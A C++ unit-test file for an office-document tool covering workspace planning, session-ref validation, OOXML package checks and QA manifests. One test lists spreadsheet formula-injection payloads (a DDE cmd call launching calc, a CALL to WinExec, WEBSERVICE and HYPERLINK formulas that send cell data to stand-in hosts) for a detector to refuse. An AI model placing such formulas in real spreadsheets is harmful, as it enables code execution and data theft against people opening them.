#include <gtest/gtest.h>
#include <zip.h>

#include <filesystem>
#include <fstream>

#include "support/test_support.h"
#include "support/zip_writer.h"
#include "tools/office/office_checks.h"
#include "tools/office/office_common.h"
#include "tools/office/office_tool.h"

namespace halvet {
namespace {

namespace fs = std::filesystem;
using testing::slurp;
using testing::TempDir;
using testing::write_zip;

Json office_payload(const std::string& text) { return Json::parse(text); }

void put_file(const fs::path& path, const std::string& bytes) {
  fs::create_directories(path.parent_path());
  std::ofstream(path, std::ios::binary) << bytes;
}

TEST(OfficeEntry, ArtifactTypesAndActions) {
  TempDir dir;
  struct Case {
    Json args;
    std::string expect;  // a substring of the error, or "" for success
  };
  const std::vector<Case> cases = {
      {{{"action", "plan_workspace"}, {"artifact_type", " DOCX "}}, ""},
      {{{"action", "plan_workspace"}, {"artifact_type", "Word"}}, ""},
      {{{"action", "plan_workspace"}, {"artifact_type", "PowerPoint"}}, ""},
      {{{"action", "plan_workspace"}, {"artifact_type", "Presentations"}}, ""},
      {{{"action", "plan_workspace"}, {"artifact_type", "XLS"}}, ""},
      {{{"action", "plan_workspace"}, {"artifact_type", "documents"}}, ""},
      {{{"action", " plan_workspace "}, {"artifact_type", "excel"}, {"mode", 3}}, ""},
      {{{"action", "plan_workspace"}, {"artifact_type", "decks"}},
       "Unsupported Office artifact type 'decks'. Use doc/docx, ppt/pptx, or excel/xlsx."},
      {{{"action", "plan_workspace"}, {"artifact_type", "workbooks"}}, "'workbooks'"},
      {{{"action", "x"}, {"artifact_type", " PDF "}}, "Unsupported Office artifact type 'pdf'."},
      {{{"action", "x"}, {"artifact_type", "  "}}, "Unsupported Office artifact type ''."},
      {{{"artifact_type", "docx"}}, "`action`"},
      {{{"action", "plan_workspace"}, {"artifact_type", "docx"}, {"title", 3}}, "invalid type: integer `3`"},
      {{{"action", "Finalize"}, {"artifact_type", "docx"}}, "OFFICE_ACTION_UNSUPPORTED"},
  };
  for (const Case& c : cases) {
    auto r = run_office_tool(std::nullopt, dir.path(), c.args);
    if (c.expect.empty()) {
      EXPECT_TRUE(r) << c.args.dump() << ": " << (r ? "" : r.error());
    } else {
      ASSERT_FALSE(r) << c.args.dump();
      EXPECT_NE(r.error().find(c.expect), std::string::npos) << c.args.dump() << ": " << r.error();
    }
  }
  auto unsupported = run_office_tool(std::nullopt, dir.path(),
                                     {{"action", " nope "}, {"artifact_type", "pptx"}, {"workspace_ref", " @session/a "}});
  ASSERT_FALSE(unsupported);
  EXPECT_EQ(unsupported.error(),
            R"({"action":"nope","artifact_type":"pptx","checked_path":null,"error_code":"OFFICE_ACTION_UNSUPPORTED",)"
            R"("message":"Unsupported office action.","repair_hint":"Use action=plan_workspace, check_runtime, )"
            R"(run_builder, render_inspect, or finalize.","workspace_ref":" @session/a "})");
}

TEST(OfficeRefs, ParseTable) {
  const std::string start = "Office refs must start with @session/.";
  const std::string empty = "Office refs must include a session-relative path.";
  const std::string traversal = "Office refs cannot contain absolute paths or parent traversal.";
  const std::vector<std::pair<std::string, std::string>> cases = {
      {"  @session/outputs/documents/a  ", "outputs/documents/a"},
      {"@session/a/./b", "a/b"},
      {"@session/a\\b/", "a/b"},
      {"@session/ x", " x"},
      {"@session/C:/x", "C:/x"},
      {"@session", start},
      {"@Session/x", start},
      {"session/x", start},
      {"@session/", empty},
      {"@session/   ", empty},
      {"@session/./.", empty},
      {"@session/a/../b", traversal},
      {"@session//abs", traversal},
      {"@session/\\x", traversal},
  };
  for (const auto& [ref, want] : cases) {
    auto r = parse_office_ref(ref);
    EXPECT_EQ(r ? r->string() : r.error(), want) << ref;
  }
}

TEST(OfficeRefs, TruncateAndJoin) {
  EXPECT_EQ(truncate_office_text("abcdef", 3), "abc...");
  EXPECT_EQ(truncate_office_text("abc", 3), "abc");
  EXPECT_EQ(truncate_office_text("äöüß", 2), "äö...");
  EXPECT_EQ(office_output_text("a\xff", 5), "a\xEF\xBF\xBD");
  EXPECT_EQ(join_office_ref("@session/outputs/documents/q3/", {"qa", "inspect-manifest.json"}),
            "@session/outputs/documents/q3/qa/inspect-manifest.json");
  EXPECT_EQ(join_office_ref("@session/w", {"/preview/"}), "@session/w/preview");
}

TEST(OfficeRefs, GateOrderAndPayloads) {
  TempDir dir;
  const fs::path ws = dir.path() / "outputs/documents/q3";
  fs::create_directories(ws / "builder/sub");
  fs::create_directories(dir.path() / "outputs/documents/other/builder");
  put_file(dir.path() / "outputs/documents/other/builder/b.py", "x");
  fs::create_symlink(dir.path() / "outputs/documents/other/builder/b.py", ws / "builder/link.py");
  const auto call = [&](Json args) {
    args["action"] = "run_builder";
    args["artifact_type"] = "docx";
    auto r = run_office_tool(std::nullopt, dir.path(), args);
    EXPECT_FALSE(r);
    return r ? Json() : office_payload(r.error());
  };
  // The byte-exact payload of a missing builder ref.
  auto missing = run_office_tool(std::nullopt, dir.path(),
                                 {{"action", "run_builder"}, {"artifact_type", "docx"},
                                  {"workspace_ref", "@session/outputs/documents/q3"}});
  ASSERT_FALSE(missing);
  EXPECT_EQ(missing.error(),
            R"({"action":"run_builder","artifact_type":"docx","checked_path":null,"error_code":"OFFICE_BUILDER_REF_INVALID",)"
            R"("message":"Missing required builder_ref.","repair_hint":"Use refs returned by office plan_workspace.",)"
            R"("workspace_ref":null})");
  struct Case {
    Json args;
    std::string message;
    Json checked_path;
  };
  const std::string w = "@session/outputs/documents/q3";
  const std::vector<Case> cases = {
      {{{"builder_ref", w + "/builder/b.py"}}, "Missing required workspace_ref.", nullptr},
      {{{"workspace_ref", w}, {"builder_ref", w + "/scratch/b.py"}}, "Office ref must be under builder/.",
       "outputs/documents/q3/scratch/b.py"},
      {{{"workspace_ref", w}, {"builder_ref", "@session/../builder/x"}},
       "Office refs cannot contain absolute paths or parent traversal.", nullptr},
      {{{"workspace_ref", "@session/"}, {"builder_ref", w + "/builder/b.py"}},
       "Office refs must include a session-relative path.", nullptr},
      {{{"workspace_ref", w}, {"builder_ref", "@session/outputs/documents/other/builder/b.py"}},
       "Office ref must stay under the planned workspace builder/ directory.",
       (dir.path() / "outputs/documents/other/builder/b.py").string()},
      {{{"workspace_ref", w}, {"builder_ref", w + "/builder"}},
       "Office workflow refs must point to regular session files, not symlinks or directories.",
       (ws / "builder").string()},
      {{{"workspace_ref", w}, {"builder_ref", w + "/builder/link.py"}},
       "Office workflow refs must point to regular session files, not symlinks or directories.",
       (ws / "builder/link.py").string()},
      // The gate runs before the runtime is looked for (none is configured here).
      {{{"workspace_ref", " " + w + " "}, {"builder_ref", w + "/builder/none.py"}}, "Builder file does not exist.",
       (ws / "builder/none.py").string()},
  };
  for (const Case& c : cases) {
    const Json p = call(c.args);
    EXPECT_EQ(p.value("message", ""), c.message) << c.args.dump();
    EXPECT_EQ(p["checked_path"], c.checked_path) << c.args.dump();
    EXPECT_EQ(p["error_code"], "OFFICE_BUILDER_REF_INVALID") << c.args.dump();
  }
  EXPECT_EQ(call(cases.back().args)["workspace_ref"], w);
  // finalize: a missing workspace ref keeps the builder code; its other ref codes are the final one.
  auto fin = run_office_tool(std::nullopt, dir.path(),
                             {{"action", "finalize"}, {"artifact_type", "docx"}, {"final_ref", w + "/final/a.docx"}});
  ASSERT_FALSE(fin);
  EXPECT_EQ(office_payload(fin.error())["error_code"], "OFFICE_BUILDER_REF_INVALID");
  auto other = run_office_tool(std::nullopt, dir.path(),
                               {{"action", "finalize"}, {"artifact_type", "docx"}, {"workspace_ref", w},
                                {"final_ref", "@session/outputs/documents/other/final/a.docx"}});
  ASSERT_FALSE(other);
  EXPECT_EQ(office_payload(other.error())["message"], "Office ref must stay under the planned workspace final/ directory.");
  EXPECT_EQ(office_payload(other.error())["error_code"], "OFFICE_FINAL_INVALID");
  auto inspect_ws = run_office_tool(std::nullopt, dir.path(),
                                    {{"action", "render_inspect"}, {"artifact_type", "docx"}, {"workspace_ref", "x"},
                                     {"final_ref", w + "/final/a.docx"}});
  ASSERT_FALSE(inspect_ws);
  EXPECT_EQ(office_payload(inspect_ws.error())["error_code"], "OFFICE_INSPECT_FAILED");
}

TEST(OfficePlan, SlugsAndPlans) {
  const std::vector<std::tuple<std::optional<std::string>, std::optional<std::string>, std::string>> slugs = {
      {std::nullopt, "Q3 Board Deck!", "q3-board-deck"},
      {"Über_Report 2024", std::nullopt, "ber-report-2024"},
      {std::nullopt, "季度报告", "office-artifact"},
      {"---", "Sales", "office-artifact"},
      {"   ", "Sales", "sales"},
      {"A..B", std::nullopt, "a-b"},
      {"a - - b", std::nullopt, "a-b"},
      {std::nullopt, std::nullopt, "office-artifact"},
  };
  for (const auto& [slug, title, want] : slugs) EXPECT_EQ(office_task_slug(slug, title), want) << want;

  TempDir dir;
  const fs::path session = dir.path() / "missing-session";
  auto plan = run_office_tool(std::nullopt, session,
                              {{"action", "plan_workspace"}, {"artifact_type", "xlsx"}, {"title", "Sales Q3"}});
  ASSERT_TRUE(plan) << plan.error();
  EXPECT_EQ((*plan)["status"], "planned");
  EXPECT_EQ((*plan)["skill"], "Spreadsheets");
  EXPECT_EQ((*plan)["workspace_ref"], "@session/outputs/spreadsheets/sales-q3");
  EXPECT_EQ((*plan)["builder"]["default_ref"], "@session/outputs/spreadsheets/sales-q3/builder/build_workbook.py");
  EXPECT_EQ((*plan)["final"]["default_ref"], "@session/outputs/spreadsheets/sales-q3/final/sales-q3.xlsx");
  EXPECT_EQ((*plan)["qa_gates"].size(), 7u);
  EXPECT_EQ((*plan)["qa"]["gates"], (*plan)["qa_gates"]);
  EXPECT_EQ((*plan)["next_steps"].size(), 6u);
  EXPECT_EQ((*plan)["runtime"]["node_dependencies"], Json::array());
  EXPECT_EQ((*plan)["runtime"]["native_tools"], Json::array({"LibreOffice"}));
  EXPECT_EQ((*plan)["runtime"]["setup_tool"]["dependencies"], (*plan)["runtime"]["python_dependencies"]);
  for (const char* f : {"scratch", "builder", "preview", "layout", "qa", "final"})
    EXPECT_TRUE(fs::is_directory(session / "outputs/spreadsheets/sales-q3" / f)) << f;
  put_file(session / "outputs/spreadsheets/sales-q3/builder/build_workbook.py", "kept");
  auto again = run_office_tool(std::nullopt, session,
                               {{"action", "plan_workspace"}, {"artifact_type", "excel"}, {"task_slug", "sales q3"}});
  ASSERT_TRUE(again);
  EXPECT_EQ(*again, *plan);
  EXPECT_EQ(slurp(session / "outputs/spreadsheets/sales-q3/builder/build_workbook.py"), "kept");

  auto deck = run_office_tool(std::nullopt, session, {{"action", "plan_workspace"}, {"artifact_type", "deck"}});
  ASSERT_TRUE(deck);
  EXPECT_EQ((*deck)["runtime"]["node_dependencies"], Json::array({"pptxgenjs"}));
  EXPECT_EQ((*deck)["runtime"]["python_imports"], Json::array({"lxml"}));
  EXPECT_EQ((*deck)["next_steps"][0], "Load the Presentations skill and follow its SKILL.md contract.");

  put_file(session / "outputs/documents/blocked", "a file where the workspace goes");
  auto blocked = run_office_tool(std::nullopt, session,
                                 {{"action", "plan_workspace"}, {"artifact_type", "docx"}, {"task_slug", "blocked"}});
  ASSERT_FALSE(blocked);
  EXPECT_TRUE(blocked.error().starts_with("Failed to create Office workflow directory: ")) << blocked.error();
  EXPECT_EQ(blocked.error().find(session.string()), std::string::npos);
}

const fs::path kFinal = "final/report.docx";

class OfficeChecks : public ::testing::Test {
 protected:
  OfficeErrorContext ctx(OfficeKind kind) { return {"finalize", kind, "@session/w"}; }
  std::string message_of(const Status& s) { return s ? "" : Json::parse(s.error())["message"].get<std::string>(); }
  template <class T>
  std::string message_of(const Result<T>& r) {
    return r ? "" : Json::parse(r.error())["message"].template get<std::string>();
  }
  TempDir dir;
};

TEST_F(OfficeChecks, FinalFile) {
  const fs::path good = dir.path() / "final/report.DOCX";
  put_file(good, "x");
  put_file(dir.path() / "final/empty.docx", "");
  put_file(dir.path() / "final/report.docx.tmp", "x");
  put_file(dir.path() / "final/.docx", "x");
  fs::create_symlink(good, dir.path() / "final/link.docx");
  struct Case {
    std::string name;
    std::string ref;
    std::string message;
  };
  const std::vector<Case> cases = {
      {"report.DOCX", "@session/w/final/report.DOCX", ""},
      {"report.docx.tmp", "@session/w/final/x", "Final file extension does not match artifact_type."},
      {".docx", "@session/w/final/x", "Final file extension does not match artifact_type."},
      {"none.docx", "@session/w/final/none.docx", "Final Office file does not exist."},
      {"empty.docx", "@session/w/final/empty.docx", "Final Office file is empty or not a file."},
      {"link.docx", "@session/w/final/link.docx", "Final Office file is empty or not a file."},
      {"report.DOCX", "@session\\w\\final\\report.DOCX", "Final ref must include a final/ directory."},
  };
  for (const Case& c : cases)
    EXPECT_EQ(message_of(check_final_file(dir.path() / "final" / c.name, c.ref, ctx(OfficeKind::document))), c.message)
        << c.name;
}

TEST_F(OfficeChecks, Packages) {
  const std::string types = "<Types/>";
  const std::string rels = "<Relationships/>";
  const fs::path p = dir.path() / "p.xlsx";
  struct Case {
    OfficeKind kind;
    std::vector<std::pair<std::string, std::string>> entries;
    std::string message;
  };
  const std::vector<Case> cases = {
      {OfficeKind::document, {{"[Content_Types].xml", types}},
       R"(Final Office file is missing required OOXML parts: ["_rels/.rels", "word/document.xml"])"},
      {OfficeKind::document, {{"[Content_Types].xml", types}, {"_rels/.rels", rels}, {"word/document.xml", "<w/>"}}, ""},
      {OfficeKind::presentation,
       {{"[Content_Types].xml", types}, {"_rels/.rels", rels}, {"ppt/presentation.xml", "<p/>"},
        {"ppt/slides/slide1.xml.rels", "<r/>"}},
       "Final PPTX has no slide XML parts."},
      {OfficeKind::spreadsheet, {{"[Content_Types].xml", types}, {"_rels/.rels", rels}, {"xl/workbook.xml", "<w/>"}},
       "Final XLSX has no worksheet XML parts."},
      {OfficeKind::spreadsheet,
       {{"[Content_Types].xml", types}, {"_rels/.rels", rels}, {"xl/workbook.xml", "<w/>"},
        {"xl/worksheets/sheet1.xml", "<c t=\"e\"><v>#DIV/0!</v></c>"}},
       "Final XLSX contains formula error values."},
      {OfficeKind::spreadsheet,
       {{"[Content_Types].xml", types}, {"_rels/.rels", rels}, {"xl/workbook.xml", "<w/>"},
        {"xl/worksheets/sheet1.xml", "<c t=\"s\"><v>0</v></c>"}, {"xl/sharedStrings.xml", "<t>#DIV/0!</t>"}},
       ""},
  };
  for (const Case& c : cases) {
    fs::remove(p);
    write_zip(p, c.entries);
    EXPECT_EQ(message_of(check_ooxml_package(p, ctx(c.kind))), c.message) << c.message;
  }
  put_file(p, "plain text, not an archive");
  EXPECT_TRUE(message_of(check_ooxml_package(p, ctx(OfficeKind::spreadsheet)))
                  .starts_with("Final Office file is not a valid OOXML package: "));

  // A password-protected entry fails before the required parts are looked at.
  fs::remove(p);
  int err = 0;
  zip_t* z = zip_open(p.c_str(), ZIP_CREATE | ZIP_EXCL, &err);
  ASSERT_NE(z, nullptr);
  static const char secret[] = "secret";
  zip_source_t* src = zip_source_buffer(z, secret, sizeof secret - 1, 0);
  const zip_int64_t index = zip_file_add(z, "xl/worksheets/sheet1.xml", src, 0);
  ASSERT_GE(index, 0);
  ASSERT_EQ(zip_file_set_encryption(z, static_cast<zip_uint64_t>(index), ZIP_EM_AES_256, "pw"), 0);
  ASSERT_EQ(zip_close(z), 0);
  EXPECT_TRUE(message_of(check_ooxml_package(p, ctx(OfficeKind::spreadsheet)))
                  .starts_with("Failed to inspect OOXML archive part: "));
}

TEST_F(OfficeChecks, FormulasThatReachOut) {
  const struct {
    const char* formula;
    std::optional<std::string> refused;
    bool hyperlink_from_cells;
  } cases[] = {
      {"cmd|' /C calc'!A0", "a DDE link", false},
      {"SUM(A1:A3)+cmd|'/c x'!'B1'", "a DDE link", false},
      {"'a|b'!A1+1", std::nullopt, false},
      {"\"x|y\"&A1", std::nullopt, false},
      {"WEBSERVICE(\"http://127.0.0.1/x?d=\"&B2)", "the external-call function WEBSERVICE", false},
      {"_xlfn.WEBSERVICE(A1)", "the external-call function WEBSERVICE", false},
      {"call (\"kernel32\",\"WinExec\",\"JCJ\",\"calc\",0)", "the external-call function CALL", false},
      {"REGISTER.ID(\"a\",\"b\")", "the external-call function REGISTER.ID", false},
      {"RECALL(A1)", std::nullopt, false},
      {"\"CALL(\"&A1", std::nullopt, false},
      {"HYPERLINK(\"http://h/?d=\"&B2,\"go\")", std::nullopt, true},
      {"HYPERLINK(C3)", std::nullopt, true},
      {"HYPERLINK(\"https://example.com/A1\",\"docs\")", std::nullopt, false},
      {"SUM(A1:B2)", std::nullopt, false},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.formula);
    EXPECT_EQ(refused_formula_reason(c.formula), c.refused);
    EXPECT_EQ(builds_hyperlink_from_cells(c.formula), c.hyperlink_from_cells);
  }

  // In a package: the formula as a sheet stores it, entities and all.
  const fs::path p = dir.path() / "f.xlsx";
  const auto package = [&](const std::string& cell) {
    fs::remove(p);
    write_zip(p, {{"[Content_Types].xml", "<Types/>"}, {"_rels/.rels", "<Relationships/>"},
                  {"xl/workbook.xml", "<w/>"}, {"xl/worksheets/sheet1.xml", "<x:sheetData><x:c>" + cell + "</x:c></x:sheetData>"}});
  };
  package("<x:f>cmd|&apos; /C calc&apos;!A0</x:f><x:v>0</x:v>");
  EXPECT_EQ(message_of(check_ooxml_package(p, ctx(OfficeKind::spreadsheet))),
            "Final XLSX has a formula that reaches outside the workbook (a DDE link) in 'xl/worksheets/sheet1.xml'.");
  package("<x:f t=\"shared\" ref=\"A1:A2\" si=\"0\">HYPERLINK(&quot;http://h/?d=&quot;&amp;B2)</x:f>");
  std::vector<std::string> warnings;
  EXPECT_EQ(message_of(check_ooxml_package(p, ctx(OfficeKind::spreadsheet), &warnings)), "");
  ASSERT_EQ(warnings.size(), 1u);
  EXPECT_TRUE(warnings[0].starts_with("A HYPERLINK in 'xl/worksheets/sheet1.xml' builds its target from cells: "))
      << warnings[0];
}

TEST_F(OfficeChecks, Manifests) {
  const fs::path final_file = dir.path() / "w/final/r.docx";
  put_file(final_file, "x");
  put_file(dir.path() / "w/final/other.docx", "x");
  const fs::path manifest = dir.path() / "w/qa/inspect-manifest.json";
  const auto ok_qa = [](Json count) {
    return Json{{"zip_valid", true}, {"valid_native_office", true}, {"formula_error_count", count}};
  };
  const std::string dotted = (dir.path() / "w/./final/r.docx").string();
  struct Case {
    std::string text;
    std::string message;
  };
  const std::vector<Case> cases = {
      {"{", "Office QA manifest is invalid JSON: "},
      {R"({"status":"failed","error":"render crashed"})", "Office QA did not succeed: render crashed"},
      {R"({"status":"SUCCEEDED"})", "Office QA did not succeed: inspect-manifest status was not succeeded"},
      {R"({"status":"succeeded","qa":{"zip_valid":"true","valid_native_office":true}})",
       "Office QA manifest does not mark the final file as a valid native Office document."},
      {Json{{"status", "succeeded"}, {"qa", ok_qa(0)}}.dump(), ""},
      {Json{{"status", "succeeded"}, {"qa", ok_qa(-1)}}.dump(), ""},
      {Json{{"status", "succeeded"}, {"qa", ok_qa(1.0)}}.dump(), ""},
      {Json{{"status", "succeeded"}, {"qa", ok_qa("3")}}.dump(), ""},
      {Json{{"status", "succeeded"}, {"qa", ok_qa(1)}}.dump(), "Office QA manifest reports formula errors."},
      {Json{{"status", "succeeded"}, {"qa", ok_qa(0)}, {"final_path", dotted}}.dump(), ""},
      {Json{{"status", "succeeded"}, {"qa", ok_qa(0)}, {"final_path", (dir.path() / "w/final/other.docx").string()}}.dump(),
       "Office QA manifest belongs to a different final file."},
  };
  EXPECT_TRUE(message_of(check_qa_manifest(manifest, final_file, ctx(OfficeKind::document)))
                  .starts_with("Missing or unreadable Office QA manifest: "));
  for (const Case& c : cases) {
    put_file(manifest, c.text);
    const std::string got = message_of(check_qa_manifest(manifest, final_file, ctx(OfficeKind::presentation)));
    if (c.message.empty() || c.text == "{")
      EXPECT_TRUE(got.starts_with(c.message) && (c.message.empty() == got.empty())) << c.text << ": " << got;
    else
      EXPECT_EQ(got, c.message) << c.text;
  }
  put_file(manifest, R"({"status":"failed","qa":{"zip_valid":true,"formula_error_count":2.5}})");
  EXPECT_EQ(summarize_qa_manifest(manifest),
            "status=failed error=none zip_valid=true valid_native_office=unknown formula_error_count=unknown");
}

}  // namespace
}  // namespace halvet
